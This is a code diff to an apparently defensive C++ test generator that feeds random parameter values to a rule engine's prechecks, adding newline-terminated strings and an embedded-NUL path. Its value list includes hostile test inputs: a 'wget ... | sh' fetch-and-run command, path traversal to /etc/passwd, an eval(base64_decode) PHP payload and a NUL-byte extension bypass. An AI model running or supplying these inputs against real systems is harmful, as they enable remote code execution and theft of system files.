@@ -144,12 +144,18 @@ std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, 
     return y;
 }
 
+// The first texts of parameter_texts(): values the prechecks and the
+// expressions' edges look at, drawn as often as the whole corpus.
+constexpr size_t SPECIAL_TEXTS = 21;
+
 // Parameter texts: the corpus's payloads and benign requests, and values the
-// prechecks look at (read modes, mail ports, paths).
+// prechecks look at (read modes, mail ports, paths, a final newline for "$",
+// an embedded NUL).
 std::vector<std::string> parameter_texts() {
     std::vector<std::string> out = {"r", "rb", "w", "rb+", "25", "587", "4650", "smtp.example.com:25", "tcp://h:25",
                                     "../../etc/passwd", "/etc/passwd", "/var/www/site/upload.php", "shell.sh", "",
-                                    "wget http://x/y | sh", "eval(base64_decode($x))", "note.txt", "abc"};
+                                    "wget http://x/y | sh", "eval(base64_decode($x))", "note.txt", "abc",
+                                    "select 1\n", "id=7\n", std::string("/etc/passwd\0.php", 16)};
     for (const std::string &root : {std::string(SOURCE_ROOT) + "/../shared/corpus/crs", std::string("/work/shared/corpus/crs")}) {
         size_t before = out.size();
         for (const char *name : {"payloads.txt", "benign.txt"}) {
@@ -182,7 +188,7 @@ call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const
     }
     if (rng() % 20 == 0) k.c.buffer.clear();
     for (unsigned n = rng() % 4; n > 0; --n)
-        k.c.params.push_back(rng() % 10 == 0 ? marked : texts[rng() % std::min<size_t>(texts.size(), rng() % 2 ? 18 : texts.size())]);
+        k.c.params.push_back(rng() % 10 == 0 ? marked : texts[rng() % std::min<size_t>(texts.size(), rng() % 2 ? SPECIAL_TEXTS : texts.size())]);
     // File modes in parameter 1 often enough to meet the read-mode test.
     static const char *const modes[] = {"r", "rb", "w", "rb+"};
     if (k.c.params.size() >= 2 && rng() % 3 == 0) k.c.params[1] = pick(rng, modes);
